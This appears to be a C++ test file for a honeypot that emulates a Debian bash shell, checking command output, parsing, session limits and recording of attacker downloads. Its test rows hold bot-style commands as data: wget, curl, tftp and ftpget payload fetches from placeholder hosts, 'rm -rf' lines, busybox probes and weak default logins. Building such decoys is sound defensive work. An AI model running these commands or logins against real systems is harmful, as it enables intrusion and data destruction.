// The emulated shell apart from any transport: command lines as bots type them against the
// Debian 12 machine, the parser's structure and refusals, the file system of a session and
// the `shell_logins` settings.
#include "decoys/shell/asciicast.h"
#include "decoys/shell/command_line.h"
#include "decoys/shell/shell.h"
#include "decoys/shell/shell_settings.h"

#include <gtest/gtest.h>
#include <nlohmann/json.hpp>

#include <sstream>
#include <string>
#include <vector>

namespace vantrel::decoys::shell {
namespace {

// 2024-03-05 10:02:11 UTC
constexpr std::time_t FIXED = 1709632931;

// Both the clock and the peer are fixed, so time-dependent output such as wget's header and uptime
// matches exactly on every run.
ShellSession debian(std::string user = "root", ShellLimits limits = {}) {
    ShellSession s(shell_debian_12(), "web01", std::move(user), limits);
    s.set_time(FIXED);
    s.set_peer("203.0.113.7");
    return s;
}

// `before` is run first to set up state such as the directory or files; only `line`'s output is
// compared.
struct Row {
    const char* name;
    std::vector<std::string> before; // lines run first, output ignored
    std::string line;
    std::string expected;
};

class Commands : public ::testing::TestWithParam<Row> {};

TEST_P(Commands, PrintWhatDebianPrints) {
    const Row& row = GetParam();
    // Each row gets a new session, so files and variables from one row never reach another.
    ShellSession s = debian();
    for (const auto& line : row.before)
        (void)s.run(line);
    EXPECT_EQ(s.run(row.line), row.expected) << row.line;
}

const std::string UNAME_A =
    "Linux web01 6.1.0-18-amd64 #1 SMP PREEMPT_DYNAMIC Debian 6.1.76-1 (2024-02-01) x86_64 GNU/Linux\n";

// The lambda turns each row's name into its test name, so names must be unique and valid as
// identifiers. The rows cover status codes: 127 for an unknown command, 4 for a failed wget. They
// also cover a written script that never runs (ls shows only the file), missing execute
// permission, redirection into files, and substitution.
INSTANTIATE_TEST_SUITE_P(
    Debian12, Commands,
    ::testing::Values(
        Row{"uname_a", {}, "uname -a", UNAME_A}, Row{"uname_plain", {}, "uname", "Linux\n"},
        Row{"uname_srm", {}, "uname -s -r -m", "Linux 6.1.0-18-amd64 x86_64\n"},
        Row{"uname_by_path", {}, "/bin/uname -a", UNAME_A},
        Row{"id_root", {}, "id", "uid=0(root) gid=0(root) groups=0(root)\n"}, Row{"whoami", {}, "whoami", "root\n"},
        Row{"hostname", {}, "hostname", "web01\n"}, Row{"pwd_home", {}, "pwd", "/root\n"},
        Row{"cd_then_pwd", {}, "cd /tmp; pwd", "/tmp\n"},
        Row{"cd_missing", {}, "cd /nope", "-bash: cd: /nope: No such file or directory\n"},
        Row{"cd_dotdot", {"cd /usr/local/bin"}, "cd ../..; pwd", "/usr\n"},
        Row{"os_release_name",
            {},
            "cat /etc/os-release | head -n 1",
            "PRETTY_NAME=\"Debian GNU/Linux 12 (bookworm)\"\n"},
        Row{"cpu_count_one_liner", {}, "cat /proc/cpuinfo | grep name | wc -l", "2\n"},
        Row{"grep_count", {}, "grep -c processor /proc/cpuinfo", "2\n"},
        Row{"meminfo_total", {}, "cat /proc/meminfo | grep MemTotal", "MemTotal:        2014036 kB\n"},
        Row{"nproc", {}, "nproc", "2\n"}, Row{"echo_plain", {}, "echo hello world", "hello world\n"},
        Row{"echo_n", {}, "echo -n abc", "abc"}, Row{"echo_e_hex", {}, "echo -e '\\x41\\x42\\n'", "AB\n\n"},
        Row{"echo_ne", {}, "echo -ne \"\\x31\\t2\"", "1\t2"},
        Row{"echo_without_e_keeps_escapes", {}, "echo 'a\\nb'", "a\\nb\n"},
        Row{"echo_single_quotes_no_expansion", {}, "echo '$HOME' \"$HOME\"", "$HOME /root\n"},
        Row{"export_then_echo", {}, "export A=42; echo $A ${A}x", "42 42x\n"},
        Row{"status_of_missing", {}, "foo; echo $?", "-bash: foo: command not found\n127\n"},
        Row{"and_skips_after_failure", {}, "false && echo yes || echo no", "no\n"},
        Row{"and_runs_after_success", {}, "true && echo yes", "yes\n"},
        Row{"not_found", {}, "foo --bar", "-bash: foo: command not found\n"},
        Row{"system_not_found", {}, "system", "-bash: system: command not found\n"},
        Row{"busybox_probe", {}, "/bin/busybox ABCDE", "ABCDE: applet not found\n"},
        Row{"busybox_applet", {}, "busybox echo hi", "hi\n"},
        Row{"redirect_then_cat", {}, "echo abc > /tmp/f; cat /tmp/f", "abc\n"},
        Row{"append_redirect", {"echo 1 > /tmp/f"}, "echo 2 >> /tmp/f; cat /tmp/f | wc -l", "2\n"},
        Row{"stderr_to_null", {}, "cat /nope 2>/dev/null; echo $?", "1\n"},
        Row{"both_to_file", {}, "cat /nope > /tmp/e 2>&1; cat /tmp/e", "cat: /nope: No such file or directory\n"},
        Row{"wget_refused",
            {"cd /tmp"},
            "wget http://10.0.0.1/x.sh",
            "--2024-03-05 10:02:11--  http://10.0.0.1/x.sh\n"
            "Connecting to 10.0.0.1:80... failed: Connection refused.\n"},
        Row{"wget_name", {}, "wget -q http://evil.example/a; echo $?", "4\n"},
        Row{"curl_refused",
            {},
            "curl -O http://10.0.0.1:8080/x",
            "curl: (7) Failed to connect to 10.0.0.1 port 8080 after 0 ms: Couldn't connect to server\n"},
        Row{"run_missing_script",
            {"cd /tmp"},
            "chmod +x x.sh; ./x.sh",
            "chmod: cannot access 'x.sh': No such file or directory\n-bash: ./x.sh: No such file or directory\n"},
        Row{"run_written_script_never_runs",
            {"echo 'rm -rf /' > /tmp/s", "chmod 755 /tmp/s"},
            "/tmp/s; ls /tmp",
            "s\n"},
        Row{"script_without_x", {"echo hi > /tmp/s"}, "/tmp/s", "-bash: /tmp/s: Permission denied\n"},
        Row{"mkdir_exists", {}, "mkdir /tmp", "mkdir: cannot create directory \u2018/tmp\u2019: File exists\n"},
        Row{"mkdir_then_ls", {}, "mkdir -p /tmp/a/b && ls /tmp/a", "b\n"},
        Row{"rm_missing", {}, "rm /tmp/x", "rm: cannot remove '/tmp/x': No such file or directory\n"},
        Row{"rm_f_missing", {}, "rm -rf /tmp/x; echo $?", "0\n"},
        Row{"ls_long",
            {"touch /tmp/f", "chmod 755 /tmp/f"},
            "ls -l /tmp",
            "total 4\n-rwxr-xr-x 1 root root     0 Jan  8 10:02 f\n"},
        Row{"tail_head", {}, "cat /etc/passwd | head -n 3 | tail -1", "bin:x:2:2:bin:/bin:/usr/sbin/nologin\n"},
        Row{"history", {"uname"}, "history", "    1  uname\n    2  history\n"},
        Row{"syntax_error", {}, "; ls", "-bash: syntax error near unexpected token `;'\n"},
        Row{"syntax_error_pipe", {}, "ls | | wc", "-bash: syntax error near unexpected token `|'\n"},
        Row{"command_substitution", {}, "echo \"arch: $(uname -m)\"", "arch: x86_64\n"},
        Row{"uptime", {}, "uptime", " 10:02:11 up 41 days,  3:12,  1 user,  load average: 0.00, 0.02, 0.00\n"},
        Row{"comment", {}, "echo a # b", "a\n"}, Row{"sh_c", {}, "sh -c 'echo inner'", "inner\n"}),
    [](const auto& info) { return std::string(info.param.name); });

// The prompt-escape words bots try: `enable` answers as the bash builtin listing itself, `system`
// and `shell` are not found, and the busybox probe ends the output.
TEST(Shell, IotProbeSequenceAnswersAsBashAndBusybox) {
    ShellSession s = debian();
    std::string out;
    for (const char* line : {"enable", "system", "shell", "sh", "/bin/busybox ECCHI"})
        out += s.run(line);
    EXPECT_NE(out.find("enable enable\n"), std::string::npos);
    EXPECT_NE(out.find("-bash: system: command not found\n-bash: shell: command not found\n"), std::string::npos);
    EXPECT_TRUE(out.ends_with("ECCHI: applet not found\n")) << out;
}

TEST(Shell, RecordsCommandsAndDownloads) {
    ShellSession s = debian();
    (void)s.run("  uname -a; cd /tmp  ");
    (void)s.run("");
    (void)s.run("wget http://10.0.0.1/x.sh; curl -s -o y http://files.example/y; busybox tftp -g -r t.sh 10.0.0.2");
    (void)s.run("ftpget -u a -p b 10.0.0.3 f.bin f.bin; wget 10.0.0.4/z");
    // One entry per run() call, however many commands it chains.
    EXPECT_EQ(s.commands(), (std::vector<std::string>{"uname -a; cd /tmp",
                                                      "wget http://10.0.0.1/x.sh; curl -s -o y http://files.example/y; "
                                                      "busybox tftp -g -r t.sh 10.0.0.2",
                                                      "ftpget -u a -p b 10.0.0.3 f.bin f.bin; wget 10.0.0.4/z"}));
    EXPECT_EQ(s.downloads(),
              (std::vector<std::string>{"http://10.0.0.1/x.sh", "http://files.example/y", "tftp://10.0.0.2/t.sh",
                                        "ftp://10.0.0.3/f.bin", "http://10.0.0.4/z"}));
}

TEST(Shell, PromptFollowsDirectoryAndUser) {
    ShellSession root = debian();
    EXPECT_EQ(root.prompt(), "root@web01:~# ");
    (void)root.run("cd /var/log");
    EXPECT_EQ(root.prompt(), "root@web01:/var/log# ");
    ShellSession admin = debian("admin");
    // Non-root users get `$` and their own home directory; the working directory shows as `~` only
    // at home.
    EXPECT_EQ(admin.prompt(), "admin@web01:~$ ");
    EXPECT_EQ(admin.run("pwd; id"),
              "/home/admin\nuid=1000(admin) gid=1000(admin) groups=1000(admin),27(sudo),100(users)\n");
    EXPECT_TRUE(root.greeting().starts_with("Linux web01 6.1.0-18-amd64 #1 SMP"));
}

TEST(Shell, ExitAndCommandCapEndTheSession) {
    ShellSession s = debian();
    // After `exit`, any further run() produces nothing.
    EXPECT_EQ(s.run("exit"), "logout\n");
    EXPECT_TRUE(s.exited());
    EXPECT_EQ(s.run("id"), "");

    // A cap of three commands: the third one ends the session.
    ShellSession capped = debian("root", ShellLimits{3, 64 * 1024, std::chrono::seconds(60)});
    (void)capped.run("id");
    (void)capped.run("id");
    EXPECT_FALSE(capped.exited());
    (void)capped.run("id");
    EXPECT_TRUE(capped.exited());
    EXPECT_EQ(capped.commands().size(), 3u);
}

TEST(Shell, OutputAndFilesStayBounded) {
    ShellSession s = debian("root", ShellLimits{100, 1000, std::chrono::seconds(60)});
    // Two copies of cpuinfo would exceed 1000 bytes, so the output is cut to exactly the bound.
    EXPECT_EQ(s.run("cat /proc/cpuinfo /proc/cpuinfo").size(), 1000u);
    // A file doubled to the output bound, then copied until the session's disk is full:
    // every write past it is refused.
    ShellSession big = debian();
    (void)big.run("echo -n 0123456789012345678901234567890123456789012345678901234567890123 > /tmp/a");
    for (int i = 0; i < 10; ++i)
        (void)big.run("cat /tmp/a /tmp/a > /tmp/b; cat /tmp/b > /tmp/a");
    // 64 bytes doubled ten times is 64 × 1024 = 65536, the default output bound.
    EXPECT_EQ(big.run("wc -c /tmp/a"), "65536 /tmp/a\n");
    std::string last;
    for (int i = 0; i < 20; ++i)
        last = big.run("cat /tmp/a > /tmp/c" + std::to_string(i));
    // The copies keep succeeding until the session's disk is full; the twentieth is refused.
    EXPECT_EQ(last, "-bash: /tmp/c19: No space left on device\n");
    // Nested substitutions stop at their depth.
    EXPECT_EQ(s.run("echo $(echo $(echo $(echo $(echo deep))))"), "\n");
}

// Each session has its own file system: writes and deletions in one are invisible to the other.
TEST(Shell, SessionsAreApart) {
    ShellSession a = debian();
    (void)a.run("echo secret > /root/note; rm -rf /etc");
    ShellSession b = debian();
    EXPECT_EQ(b.run("cat /root/note"), "cat: /root/note: No such file or directory\n");
    EXPECT_EQ(b.run("cat /etc/hostname"), "web01\n");
}

TEST(CommandLine, ParsesChainsPipesAndRedirections) {
    // Parses into four items: the pipe with its redirections, then `&& e`, `|| g`, and `; h &`.
    const ParsedLine p = parse_command_line("a 'b c' | d >>f 2>&1 && e || g; h &");
    ASSERT_TRUE(p.syntax_error.empty());
    ASSERT_EQ(p.items.size(), 4u);
    EXPECT_EQ(p.items[0].pipeline.commands.size(), 2u);
    // Words are kept as typed, quotes included; expansion happens later.
    EXPECT_EQ(p.items[0].pipeline.commands[0].words, (std::vector<std::string>{"a", "'b c'"}));
    const auto& d = p.items[0].pipeline.commands[1];
    ASSERT_EQ(d.redirects.size(), 2u);
    EXPECT_TRUE(d.redirects[0].append);
    EXPECT_EQ(d.redirects[0].target, "f");
    // `2>&1` is a redirect of descriptor 2 to stdout, not to a file.
    EXPECT_TRUE(d.redirects[1].to_stdout);
    EXPECT_EQ(d.redirects[1].fd, 2);
    EXPECT_EQ(p.items[1].link, Link::on_success);
    EXPECT_EQ(p.items[2].link, Link::on_failure);
    EXPECT_EQ(p.items[3].link, Link::always);
    // The trailing `&` marks the last pipeline as backgrounded.
    EXPECT_TRUE(p.items[3].pipeline.background);
}

TEST(CommandLine, RefusesWhatBashRefuses) {
    struct Case {
        const char* line;
        const char* token;
    };
    for (const Case c : {Case{"&& ls", "&&"}, Case{"ls ;; ls", ";;"}, Case{"ls >", "newline"}, Case{"| ls", "|"},
                         Case{"ls > ;", ";"}}) {
        // syntax_error holds the offending token, or `newline` when a redirect has no target
        // before the end.
        EXPECT_EQ(parse_command_line(c.line).syntax_error, c.token) << c.line;
    }
    // A trailing `;` or `&`, an unclosed quote, an escaped `;` and a bare comment all parse
    // without error.
    for (const char* fine : {"", "   ", "ls;", "ls &", "echo 'unclosed", "echo \"a;b\" \\; c", "# only a comment"})
        EXPECT_TRUE(parse_command_line(fine).syntax_error.empty()) << fine;
}

TEST(CommandLine, ExpandsQuotesEscapesAndVariables) {
    Expansion e;
    e.variable = [](std::string_view name) { return name == "X" ? std::string("ex") : std::string(); };
    EXPECT_EQ(expand_word("a\\ b", e), "a b");
    // Double quotes expand, single quotes keep `$X` as written, and `$X` and `${X}` expand alike.
    EXPECT_EQ(expand_word("\"$X\"'$X'$X${X}", e), "ex$Xexex");
    EXPECT_EQ(expand_word("\"a\\\"b\"", e), "a\"b");
    // A lone `$` and an unclosed `${` stay literal.
    EXPECT_EQ(expand_word("$", e), "$");
    EXPECT_EQ(expand_word("${X", e), "${X");
    // The third argument caps the expanded length, here at 3 characters.
    EXPECT_EQ(expand_word("abcdef", e, 3), "abc");
}

TEST(VirtualFs, ResolvesPaths) {
    // `..` and `.` segments, doubled slashes and a trailing slash are resolved, and `..` never
    // climbs above `/`.
    EXPECT_EQ(VirtualFs::resolve("/root", "../tmp//x/./y/.."), "/tmp/x");
    EXPECT_EQ(VirtualFs::resolve("/", "../../.."), "/");
    EXPECT_EQ(VirtualFs::resolve("/a", "/b/"), "/b");
}

TEST(ShellSettings, ReadsTheRuleAndItsBounds) {
    EXPECT_FALSE(shell_settings(Settings::object()).enabled);
    // `shell_logins` must be an object; a string leaves the shell disabled.
    EXPECT_FALSE(shell_settings(Settings{{"shell_logins", "yes"}}).enabled);

    // A malformed pair is dropped. Numbers written as strings or as whole floats are accepted, an
    // unparsable value takes the default, and a value below the minimum is raised to it.
    const ShellSettings s = shell_settings(Settings::parse(
        R"({"shell_logins": {"pairs": [["root", "admin"], ["bad"], ["pi", "raspberry"]], "root_any_from_attempt": 3,
            "commands": "5", "session_seconds": "long", "sessions_per_source": 1.0, "output_bytes": 3}})"));
    EXPECT_TRUE(s.enabled);
    ASSERT_EQ(s.logins.pairs.size(), 2u); // the bad pair left out
    EXPECT_EQ(s.limits.commands, 5u);
    EXPECT_EQ(s.limits.session, std::chrono::seconds(300)); // a bad value: the default
    EXPECT_EQ(s.sessions_per_source, 1u);
    EXPECT_EQ(s.limits.output_bytes, 256u); // below its least: the least

    struct Case {
        const char* user;
        const char* password;
        int attempt;
        bool accepted;
    };
    // Root is accepted with any password only from attempt 3 on. A listed user's wrong password is
    // refused at any attempt, and `admin` is not a listed user.
    for (const Case c :
         {Case{"root", "admin", 1, true}, Case{"root", "x", 2, false}, Case{"root", "x", 3, true},
          Case{"pi", "raspberry", 1, true}, Case{"pi", "x", 5, false}, Case{"admin", "admin", 9, false}}) {
        EXPECT_EQ(s.logins.accepts(c.user, c.password, c.attempt), c.accepted) << c.user << "/" << c.password;
    }
}

TEST(Asciicast, HeaderThenEventsInOrder) {
    // The cast's width, height, timestamp and terminal type go into the header line.
    Asciicast cast(120, 40, FIXED, "xterm-256color");
    cast.output(0.5, "root@web01:~# ");
    cast.output(0.25, "late \xff bytes\r\n"); // never before the last event, invalid UTF-8 replaced
    std::istringstream lines(cast.text());
    std::string line;
    ASSERT_TRUE(std::getline(lines, line));
    const auto header = nlohmann::json::parse(line);
    EXPECT_EQ(header["version"], 2);
    EXPECT_EQ(header["width"], 120);
    EXPECT_EQ(header["timestamp"], FIXED);
    // Starting at -1 lets the first event sit at time 0.
    double previous = -1;
    int events = 0;
    while (std::getline(lines, line)) {
        const auto event = nlohmann::json::parse(line);
        ASSERT_TRUE(event.is_array() && event.size() == 3u);
        EXPECT_GE(event[0].get<double>(), previous);
        previous = event[0].get<double>();
        EXPECT_EQ(event[1], "o");
        ++events;
    }
    // Both outputs are kept as events, the out-of-order one included.
    EXPECT_EQ(events, 2);
}

} // namespace
} // namespace vantrel::decoys::shell
